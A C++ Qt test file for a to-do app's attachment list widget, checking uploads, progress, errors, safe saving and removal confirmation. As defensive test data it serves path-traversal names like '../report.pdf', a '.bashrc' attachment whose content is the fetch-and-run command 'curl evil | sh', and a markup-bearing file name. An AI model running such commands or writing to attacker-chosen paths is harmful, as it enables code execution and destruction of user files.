// SPDX-License-Identifier: MIT
// SPDX-FileCopyrightText: 2026 orvel contributors
#include "widgets/attachment_list.h"

#include "platform/disk_documents_folder.h"
#include "platform/memory_file_picker.h"
#include "providers/todo_provider.h"
#include "served_tasks.h"
#include "support/qt_printers.h"
#include "theme/text_label.h"
#include "ui/button.h"
#include "ui/dialog.h"
#include "ui/icon_button.h"
#include "window_fixture.h"

#include <QApplication>
#include <QDir>
#include <QFile>
#include <QPointer>
#include <QSignalSpy>
#include <QTemporaryDir>

namespace orvel {
namespace {

using test::CannedResponse;

// Gives a marker text when the file can't be opened, so a file that was never written fails a
// comparison with a readable value. A file that exists but is empty gives an empty array instead.
QByteArray contentOf(const QString& path)
{
    QFile file(path);
    if (!file.open(QIODevice::ReadOnly))
        return "<missing>";
    return file.readAll();
}

// Each test builds one list with listFor, presses its real buttons, and then checks three sides:
// the labels the list shows, the requests the peer received, and the files on disk. The picker,
// the documents folder and the folder opener are passed in as adapters, so no system dialog is
// involved.
class AttachmentListTest : public test::WindowTest {
protected:
    // The task list with task 5, holding the given attachments (JSON objects) with this access.
    QByteArray taskJson(const QList<QByteArray>& attachments, const char* access = "owner") const
    {
        // A comma goes in front of an attachment once something has been written, so one
        // attachment gives "a", two give "a,b" and none leaves an empty JSON array.
        QByteArray files;
        for (const QByteArray& attachment : attachments)
            files += (files.isEmpty() ? "" : ",") + attachment;
        return R"([{"id":5,"title":"Send the report","access":")" + QByteArray(access)
            + R"(","reminders":[],"attachments":[)" + files + "]}]";
    }

    // Names go into the JSON unescaped, so a quote or a backslash in one would break the document.
    // The size is 5 bytes for each attachment, whatever the test later downloads. The id fills
    // both %1 places, in the id and in the download path.
    QByteArray attachmentJson(int id, const char* name, const char* type = "application/pdf") const
    {
        return QStringLiteral(R"({"id":%1,"name":"%2","size_bytes":5,"size_label":"5 B","content_type":"%3",)"
                              R"("url":"%4/api/attachments/%1/download/"})")
            .arg(id)
            .arg(QString::fromUtf8(name), QString::fromUtf8(type), served.peer.baseUrl())
            .toUtf8();
    }

    AttachmentList* listFor(QByteArray tasks)
    {
        served.serve(std::move(tasks));
        // The adapters hold pointers into the fixture and a lambda that captures it, so the
        // fixture has to outlive the list's use of them. Opening a folder is recorded in `opened`
        // instead of being carried out. The last adapter, the save-as question, stays empty here;
        // the save-as test builds its own list to supply one.
        list = new AttachmentList(served.app(), served.state.todos.todos().front(),
                                  AttachmentAdapters{&picker, &documents,
                                                     [this](const QString& where) { opened.append(where); }, {}});
        column->addWidget(list);
        column->addStretch(1);
        // Lets the layout run, so the buttons have their real geometry before a test clicks them.
        QApplication::processEvents();
        return list;
    }

    // Takes the first Button found below the list, so another Button placed ahead of it would
    // change what the tests press.
    [[nodiscard]] Button* addButton() const { return list->findChild<Button*>(); }

    // The row buttons with this tooltip, in row order.
    [[nodiscard]] QList<IconButton*> rowButtons(const QString& tooltip) const
    {
        // A tooltip that matches nothing gives an empty list. Callers that take front() at once
        // therefore need at least one row with that button, and the text must match exactly.
        QList<IconButton*> found;
        for (IconButton* button : list->findChildren<IconButton*>()) {
            if (button->toolTip() == tooltip)
                found.append(button);
        }
        return found;
    }

    // Presses the first row's "Remove" and answers its question yes.
    void removeFirstConfirmed()
    {
        QTest::mouseClick(rowButtons(QStringLiteral("Remove")).front(), Qt::LeftButton);
        // The question is looked up under the window by object name, not under the list.
        auto* question = window->findChild<Dialog*>(QStringLiteral("removeAttachmentQuestion"));
        // A fatal assertion in a helper ends the helper alone; the calling test carries on, with
        // the failure recorded.
        ASSERT_NE(question, nullptr);
        // The pointer turns null once the dialog is destroyed. Waiting for that matters when a
        // test removes twice: otherwise the second lookup by name could find the old dialog.
        QPointer<Dialog> asked(question);
        question->accept();
        ASSERT_TRUE(QTest::qWaitFor([&] { return asked.isNull(); }, 2000));
    }

    // Visibility is judged relative to the list, so a label counts as hidden when it or a parent
    // below the list is hidden, whatever the state of the window. Empty labels are left out, which
    // lets tests compare the whole result and so prove that no other text is showing.
    [[nodiscard]] QStringList visibleTexts() const
    {
        QStringList texts;
        for (TextLabel* label : list->findChildren<TextLabel*>()) {
            if (label->isVisibleTo(list) && !label->text().isEmpty())
                texts.append(label->text());
        }
        return texts;
    }

    // Waits up to five seconds for the list to stop being busy. A list that isn't busy passes at
    // once, so callers rely on the click itself having started the work before this is called.
    bool settled()
    {
        const bool done = QTest::qWaitFor([this] { return !list->busy(); }, 5000);
        // Runs the events still queued after the work ended, so labels and rows are up to date
        // when the test reads them.
        QApplication::processEvents();
        return done;
    }

    test::ServedTasks served;
    MemoryFilePicker picker;
    QTemporaryDir dir;
    // Members are built in the order they are declared: the temporary directory, this path inside
    // it, then the folder object made from the path. Moving `folder` above `dir` would use the
    // directory before it exists. The path is only named here and not created, so a first save
    // also covers a missing folder.
    QString folder = dir.filePath(QStringLiteral("Documents"));
    DiskDocumentsFolder documents{folder};
    QStringList opened;
    // A plain pointer, since the list belongs to its parent widget once it is in the column. It
    // dangles after the window or a test has deleted the list.
    AttachmentList* list = nullptr;
};

TEST_F(AttachmentListTest, EmptyListsSayWhyAndOnlyAnEditableOneOffersToAttach)
{
    // With "read" access the empty text makes no offer and the attach button is hidden; the
    // default "owner" access below gives the other wording and the button.
    listFor(taskJson({}, "read"));
    EXPECT_EQ(visibleTexts(), QStringList{QStringLiteral("No files.")});
    EXPECT_FALSE(addButton()->isVisibleTo(list));
    // Clears the column for the second list, so that addButton and visibleTexts look at one list
    // with one access level.
    delete list;

    listFor(taskJson({}));
    EXPECT_EQ(visibleTexts(), QStringList{QStringLiteral("Nothing attached yet.")});
    EXPECT_TRUE(addButton()->isVisibleTo(list));
    EXPECT_EQ(addButton()->text(), QStringLiteral("Attach a file"));
}

TEST_F(AttachmentListTest, APickedFileIsUploadedWhileEveryActionWaits)
{
    listFor(taskJson({attachmentJson(7, "agenda.pdf")}));
    EXPECT_EQ(addButton()->text(), QStringLiteral("Attach another"));
    picker.enqueue(PickedFile{QStringLiteral("notes.txt"), "hello"});
    served.peer.enqueue("/api/todos/5/attachments/", CannedResponse::json(201, attachmentJson(8, "notes.txt", "text/plain")));
    // Holding back the reply freezes the upload halfway, which gives the test time to look at the
    // busy state. Without it the answer could arrive before the checks below.
    served.peer.hold();

    QTest::mouseClick(addButton(), Qt::LeftButton);
    // The request has reached the peer at this point, so the list is known to be waiting for the
    // reply and not still asking the picker.
    ASSERT_TRUE(QTest::qWaitFor([&] { return !served.requests("POST", "/api/todos/5/attachments/").isEmpty(); }, 5000));
    EXPECT_TRUE(list->busy());
    EXPECT_FALSE(addButton()->isEnabled());
    EXPECT_FALSE(rowButtons(QStringLiteral("Save a copy")).front()->isEnabled());
    EXPECT_FALSE(rowButtons(QStringLiteral("Remove")).front()->isEnabled());
    // A small file shows the spinner only.
    EXPECT_FALSE(visibleTexts().join(u' ').contains(QStringLiteral("Uploading")));
    // A second click while busy picks nothing.
    QTest::mouseClick(addButton(), Qt::LeftButton);
    // One pick for two clicks shows that the second click never got as far as the picker.
    EXPECT_EQ(picker.picks(), 1);

    const QByteArray body = served.requests("POST", "/api/todos/5/attachments/").front().body;
    EXPECT_TRUE(body.contains(R"(name="file"; filename="notes.txt")"));
    // In a multipart body the first blank line ends the part's headers and the last line break
    // comes before the next boundary, so this pins the content to exactly "hello".
    EXPECT_TRUE(body.contains("\r\n\r\nhello\r\n"));

    // The list shown after an upload comes from a reload, so the served tasks have to include the
    // new file before the reply is released. Set afterwards, the reload could still find one row.
    served.tasks = taskJson({attachmentJson(7, "agenda.pdf"), attachmentJson(8, "notes.txt", "text/plain")});
    served.peer.release();
    ASSERT_TRUE(settled());
    EXPECT_EQ(list->info(), QStringLiteral("notes.txt attached."));
    EXPECT_EQ(list->error(), std::nullopt);
    // One button for each row: the file that was there and the one just attached.
    EXPECT_EQ(rowButtons(QStringLiteral("Save a copy")).size(), 2);
    EXPECT_TRUE(visibleTexts().contains(QStringLiteral("notes.txt")));
    EXPECT_TRUE(visibleTexts().contains(QStringLiteral("notes.txt attached.")));
    EXPECT_TRUE(addButton()->isEnabled());
}

TEST_F(AttachmentListTest, ALargeUploadCountsItsBytesAndARefusalShowsTheServicesMessage)
{
    listFor(taskJson({}));
    // 3 * 1024 * 1024 / 2 is 1572864 bytes, and divided by 1048576 that is the 1.5 MB the progress
    // text must show.
    const qint64 size = 3 * 1024 * 1024 / 2;
    picker.enqueue(PickedFile{QStringLiteral("scan.tiff"), QByteArray(size, 'x')});
    served.peer.enqueue("/api/todos/5/attachments/",
                        CannedResponse::json(413, R"({"detail":"The file is larger than 1.0 MB."})"));
    // With the reply held, the count stays at its final value after the last byte has gone out, so
    // the wait below can't miss it.
    served.peer.hold();

    QTest::mouseClick(addButton(), Qt::LeftButton);
    ASSERT_TRUE(QTest::qWaitFor(
        [&] { return visibleTexts().contains(QStringLiteral("Uploading… 1.5 MB of 1.5 MB")); }, 5000))
        << visibleTexts().join(u'|').toStdString();

    served.peer.release();
    ASSERT_TRUE(settled());
    // The message is the "detail" text of the 413 reply, word for word.
    EXPECT_EQ(list->error(), QStringLiteral("The file is larger than 1.0 MB."));
    EXPECT_EQ(list->info(), std::nullopt);
    // Comparing all the texts also proves that the progress line has gone and that the empty text
    // is back.
    EXPECT_EQ(visibleTexts(), (QStringList{QStringLiteral("Nothing attached yet."),
                                           QStringLiteral("The file is larger than 1.0 MB.")}));
}

TEST_F(AttachmentListTest, PickerFailuresAndCancelsLeaveTheListAsItWas)
{
    listFor(taskJson({}));
    // A cancelled pick is not an error: the list comes to rest with nothing to say.
    picker.enqueue(MemoryFilePicker::Cancel{});
    QTest::mouseClick(addButton(), Qt::LeftButton);
    ASSERT_TRUE(settled());
    EXPECT_EQ(list->error(), std::nullopt);

    picker.enqueue(MemoryFilePicker::Unreadable{QStringLiteral("Could not read /tmp/x: Permission denied")});
    QTest::mouseClick(addButton(), Qt::LeftButton);
    ASSERT_TRUE(settled());
    // The picker's own message is shown unchanged.
    EXPECT_EQ(list->error(), QStringLiteral("Could not read /tmp/x: Permission denied"));
    // Covers both clicks above: neither the cancelled nor the unreadable pick sent a request.
    EXPECT_TRUE(served.requests("POST", "/api/todos/5/attachments/").isEmpty());
}

TEST_F(AttachmentListTest, SavingACopyNeverReplacesAFileAndNamesTheFileItWrote)
{
    // The served name climbs out of the folder with "../", yet the file must land inside it as
    // "report.pdf". Read access is enough to save a copy.
    listFor(taskJson({attachmentJson(7, "../report.pdf")}, "read"));
    const QString path = QDir(folder).filePath(QStringLiteral("report.pdf"));
    const QString second = QDir(folder).filePath(QStringLiteral("report (2).pdf"));

    // The first content is longer than the second. If the second save wrote into the same file,
    // the check on the first file after the loop would show it, whether the old text was replaced
    // or merely overwritten at its start.
    const std::pair<QByteArray, QString> saves[] = {{"first, the longer version", path}, {"second", second}};
    // The first round finds the name free and writes "report.pdf"; the second finds it taken and
    // puts " (2)" in front of the extension.
    for (const auto& [version, written] : saves) {
        served.peer.enqueue("/api/attachments/7/download/", CannedResponse::raw(200, "application/pdf", version));
        QTest::mouseClick(rowButtons(QStringLiteral("Save a copy")).front(), Qt::LeftButton);
        ASSERT_TRUE(settled());
        EXPECT_EQ(list->error(), std::nullopt);
        EXPECT_EQ(list->info(), QStringLiteral("Saved to ") + written);
        EXPECT_EQ(contentOf(written), version);
        EXPECT_TRUE(visibleTexts().contains(QStringLiteral("Saved to ") + written));
    }
    EXPECT_EQ(contentOf(path), "first, the longer version");
    // Hidden files are listed too, so a leftover temporary file with a leading dot would fail
    // this. Entries come sorted by name, and a space sorts before a dot, which puts "report
    // (2).pdf" first.
    EXPECT_EQ(QDir(folder).entryList(QDir::Files | QDir::Hidden),
              (QStringList{QStringLiteral("report (2).pdf"), QStringLiteral("report.pdf")}));

    auto* openFolder = list->findChild<LinkButton*>();
    ASSERT_TRUE(openFolder->isVisibleTo(list));
    QTest::mouseClick(openFolder, Qt::LeftButton);
    EXPECT_EQ(opened, QStringList{folder});

    // A download that fails writes nothing: the earlier copy stays whole.
    served.peer.enqueue("/api/attachments/7/download/", CannedResponse::raw(500, "text/plain", "partial"));
    QTest::mouseClick(rowButtons(QStringLiteral("Save a copy")).front(), Qt::LeftButton);
    ASSERT_TRUE(settled());
    // The reply's body, "partial", appears neither in the message nor in a file.
    EXPECT_EQ(list->error(), QStringLiteral("Could not fetch that file."));
    EXPECT_EQ(list->info(), std::nullopt);
    // The failed save takes back the earlier success message, and the link to the folder goes with
    // it.
    EXPECT_FALSE(openFolder->isVisibleTo(list));
    EXPECT_EQ(QDir(folder).entryList(QDir::Files | QDir::Hidden),
              (QStringList{QStringLiteral("report (2).pdf"), QStringLiteral("report.pdf")}));
}

TEST_F(AttachmentListTest, AHiddenNameIsSavedWithoutItsDotsBesideTheUsersOwnFile)
{
    // The user's own file has to be there before the save, so the folder is made by hand here.
    ASSERT_TRUE(QDir().mkpath(folder));
    const QString shellFile = QDir(folder).filePath(QStringLiteral(".bashrc"));
    {
        // The inner scope closes the file, so its content is on disk before the list looks at the
        // folder.
        QFile file(shellFile);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write("export PATH");
    }
    listFor(taskJson({attachmentJson(7, ".bashrc", "text/plain")}, "read"));
    served.peer.enqueue("/api/attachments/7/download/", CannedResponse::raw(200, "text/plain", "curl evil | sh"));
    QTest::mouseClick(rowButtons(QStringLiteral("Save a copy")).front(), Qt::LeftButton);
    ASSERT_TRUE(settled());
    // The leading dot is dropped, giving "bashrc". That name is free, so no number is added even
    // though ".bashrc" exists.
    EXPECT_EQ(list->info(), QStringLiteral("Saved to ") + QDir(folder).filePath(QStringLiteral("bashrc")));
    EXPECT_EQ(contentOf(shellFile), "export PATH");
    EXPECT_EQ(contentOf(QDir(folder).filePath(QStringLiteral("bashrc"))), "curl evil | sh");
}

TEST_F(AttachmentListTest, SaveAsOffersTheSafeNameInTheDocumentsFolderAndWritesWhereChosen)
{
    // An empty answer stands for a cancelled question. The callback reads this variable by
    // reference when asked, so the test changes the outcome between clicks by assigning to it;
    // both locals must therefore stay alive while a save is running.
    std::optional<QString> answer;
    QStringList offered;
    served.serve(taskJson({attachmentJson(7, "../.report.pdf")}, "read"));
    list = new AttachmentList(served.app(), served.state.todos.todos().front(),
                              AttachmentAdapters{&picker, &documents, {},
                                                 [&](QWidget*, QString suggested) -> QCoro::Task<std::optional<QString>> {
                                                     offered.append(suggested);
                                                     co_return answer;
                                                 }});
    column->addWidget(list);
    QApplication::processEvents();

    // Cancelled: nothing is fetched.
    QTest::mouseClick(rowButtons(QStringLiteral("Save as…")).front(), Qt::LeftButton);
    ASSERT_TRUE(settled());
    // Both the "../" and the leading dot of "../.report.pdf" are gone from the suggestion, which
    // is a full path in the documents folder.
    EXPECT_EQ(offered, QStringList{QDir(folder).filePath(QStringLiteral("report.pdf"))});
    // No request on a cancel means the place is asked for before the download starts.
    EXPECT_TRUE(served.requests("GET", "/api/attachments/7/download/").isEmpty());
    EXPECT_EQ(list->info(), std::nullopt);

    // The dialog asked before replacing, so the chosen file is replaced whole.
    const QString chosen = dir.filePath(QStringLiteral("chosen.pdf"));
    {
        // The old content is longer than the new, so a write without truncation would leave its
        // tail behind and fail the comparison with "report".
        QFile file(chosen);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write("an older and longer file");
    }
    answer = chosen;
    served.peer.enqueue("/api/attachments/7/download/", CannedResponse::raw(200, "application/pdf", "report"));
    QTest::mouseClick(rowButtons(QStringLiteral("Save as…")).front(), Qt::LeftButton);
    ASSERT_TRUE(settled());
    EXPECT_EQ(list->error(), std::nullopt);
    EXPECT_EQ(list->info(), QStringLiteral("Saved to ") + chosen);
    EXPECT_EQ(contentOf(chosen), "report");
    // Only files are listed, so a documents folder would not count; what must not remain is a
    // temporary file beside the chosen one.
    EXPECT_EQ(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden), QStringList{QStringLiteral("chosen.pdf")});
}

TEST_F(AttachmentListTest, RemovingAsksFirstWithKeepingItAsTheDefault)
{
    // The name carries markup to check that the question's title prints it as plain characters
    // instead of rendering it.
    listFor(taskJson({attachmentJson(7, "<b>agenda</b>.pdf")}));
    // Two rounds, two ways of saying no: Return presses the default action, "Keep it", and Escape
    // dismisses the question.
    for (const bool viaEscape : {false, true}) {
        QTest::mouseClick(rowButtons(QStringLiteral("Remove")).front(), Qt::LeftButton);
        auto* question = window->findChild<Dialog*>(QStringLiteral("removeAttachmentQuestion"));
        ASSERT_NE(question, nullptr);
        const auto* title = question->findChild<TextLabel*>();
        EXPECT_EQ(title->text(), QStringLiteral("Remove <b>agenda</b>.pdf?"));
        EXPECT_EQ(title->textFormat(), Qt::PlainText);
        ASSERT_NE(question->defaultAction(), nullptr);
        EXPECT_EQ(question->defaultAction()->text(), QStringLiteral("Keep it"));
        QSignalSpy finished(question, &Dialog::finished);
        if (viaEscape)
            QTest::keyClick(question, Qt::Key_Escape);
        else
            QTest::keyClick(question, Qt::Key_Return);
        // Checked straight after the key press, so the dialog has to answer within the event and
        // not on a later turn of the loop.
        ASSERT_EQ(finished.size(), 1);
        // The signal's argument is the answer, and false means the file is kept.
        EXPECT_FALSE(finished.front().front().toBool());
        // The answered dialog must be gone before the next round, or the lookup by name could
        // return it again.
        EXPECT_TRUE(QTest::qWaitFor([&] { return window->findChild<Dialog*>(QStringLiteral("removeAttachmentQuestion")) == nullptr; }, 2000));
    }
    ASSERT_TRUE(settled());
    // Counts over both rounds, since the peer keeps the requests it has received.
    EXPECT_TRUE(served.requests("DELETE", "/api/attachments/7/").isEmpty());
}

TEST_F(AttachmentListTest, RemovingWhenConfirmedLeavesEarlierMessagesStanding)
{
    listFor(taskJson({attachmentJson(7, "agenda.pdf")}));
    picker.enqueue(PickedFile{QStringLiteral("notes.txt"), "hello"});
    served.peer.enqueue("/api/todos/5/attachments/", CannedResponse::json(201, attachmentJson(8, "notes.txt")));
    // Nothing is held in this test, so the list to reload is put in place before the click that
    // starts the upload.
    served.tasks = taskJson({attachmentJson(7, "agenda.pdf"), attachmentJson(8, "notes.txt")});
    QTest::mouseClick(addButton(), Qt::LeftButton);
    ASSERT_TRUE(settled());
    ASSERT_EQ(list->info(), QStringLiteral("notes.txt attached."));

    served.peer.enqueue("/api/attachments/7/",
                        CannedResponse::json(403, R"({"detail":"You do not have permission to do that."})"));
    removeFirstConfirmed();
    ASSERT_TRUE(settled());
    EXPECT_EQ(list->error(), QStringLiteral("You do not have permission to do that."));
    // A refused removal adds its error but leaves the earlier message alone, unlike a failed save,
    // which clears it.
    EXPECT_EQ(list->info(), QStringLiteral("notes.txt attached."));
    EXPECT_EQ(rowButtons(QStringLiteral("Remove")).size(), 2);

    // The row disappears because the reload after the second removal returns attachment 8 alone.
    served.tasks = taskJson({attachmentJson(8, "notes.txt")});
    removeFirstConfirmed();
    ASSERT_TRUE(settled());
    // The refused attempt and the accepted one: both reached the service.
    EXPECT_EQ(served.requests("DELETE", "/api/attachments/7/").size(), 2);
    EXPECT_EQ(rowButtons(QStringLiteral("Remove")).size(), 1);
    EXPECT_EQ(list->info(), QStringLiteral("notes.txt attached."));
    // A successful removal doesn't clear the error of the one before it.
    EXPECT_EQ(list->error(), QStringLiteral("You do not have permission to do that."));
}

TEST_F(AttachmentListTest, AResultForAListThatHasGoneIsDropped)
{
    listFor(taskJson({}));
    picker.enqueue(PickedFile{QStringLiteral("notes.txt"), "hello"});
    served.peer.enqueue("/api/todos/5/attachments/", CannedResponse::json(201, attachmentJson(8, "notes.txt")));
    served.peer.hold();
    QTest::mouseClick(addButton(), Qt::LeftButton);
    ASSERT_TRUE(QTest::qWaitFor([&] { return !served.requests("POST", "/api/todos/5/attachments/").isEmpty(); }, 5000));
    // The upload is still waiting for its reply here. From now on `list` dangles, so the helpers
    // that read it, such as settled and visibleTexts, can't be used; the wait below asks the
    // shared state instead.
    delete list;
    served.peer.release();
    // The upload and its reload finish with no view to tell.
    EXPECT_TRUE(QTest::qWaitFor([&] { return !served.requests("GET", "/api/todos/").isEmpty()
                                             && !served.state.todos.loading(); }, 5000));
}

} // namespace
} // namespace orvel
